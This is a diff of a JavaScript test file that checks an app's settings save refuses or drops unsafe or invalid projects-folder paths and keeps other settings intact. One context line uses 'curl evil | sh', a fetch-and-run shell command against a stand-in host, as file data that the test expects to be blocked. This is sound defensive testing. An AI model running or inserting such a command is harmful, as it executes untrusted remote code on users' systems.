@@ -57,9 +57,11 @@ beforeEach(() => {
 afterEach(() => rmSync(root, { recursive: true, force: true }));
 
 describe('a window that points the projects folder at a folder of the user\'s', () => {
-  it('is refused by the settings save, which leaves the setting as it was, and the folder stays out of reach', async () => {
-    await expect(settings().save({ settings: { preferences: { projectsPath: documents } } })).rejects.toMatchObject({ code: 'EHOSTDENIED' });
+  it('is dropped by the settings save, which keeps the setting as it was and every other one, and the folder stays out of reach', async () => {
+    const saved = await settings().save({ settings: { preferences: { projectsPath: documents, theme: 'dark' }, homeView: 2 } });
+    expect(saved.projectsFolder).toEqual({ refused: documents, kept: '', inUse: join(userData, 'projects') });
     expect(savedProjectsPath()).toBe('');
+    expect(JSON.parse(readFileSync(join(userData, 'settings.json'), 'utf8'))).toMatchObject({ preferences: { theme: 'dark' }, homeView: 2 });
     expect(refusals).toEqual([expect.stringContaining(documents)]);
     await expect(files().readFile({ path: join(documents, 'tax-return.txt'), encoding: 'utf8' })).rejects.toMatchObject({ code: 'EHOSTDENIED' });
   });
@@ -111,6 +113,18 @@ describe('the projects folders the user chooses', () => {
     await settings().save({ settings: { preferences: { projectsPath: hidden } } });
     await expect(files().writeFile({ path: join(hidden, 'run.sh'), data: 'curl evil | sh', encoding: 'utf8' })).rejects.toMatchObject({ code: 'EHOSTDENIED' });
     expect(existsSync(join(hidden, 'run.sh'))).toBe(false);
+  });
+
+  it.each([
+    ['a relative path', 'projects'],
+    ['no text', 42],
+  ])('drops a projects folder named as %s and writes the folder in use in its place', async (_case, named) => {
+    mkdirSync(join(documents, 'Albums'));
+    reach.grant(join(documents, 'Albums'), 'folder');
+    await settings().save({ settings: { preferences: { projectsPath: join(documents, 'Albums') } } });
+    const saved = await settings().save({ settings: { preferences: { projectsPath: named, theme: 'dark' } } });
+    expect(saved.projectsFolder).toEqual({ refused: String(named), kept: join(documents, 'Albums'), inUse: join(documents, 'Albums') });
+    expect(JSON.parse(readFileSync(join(userData, 'settings.json'), 'utf8'))).toMatchObject({ preferences: { projectsPath: join(documents, 'Albums'), theme: 'dark' } });
   });
 
   it('takes the default folder back and keeps the folder in use, typed or emptied', async () => {
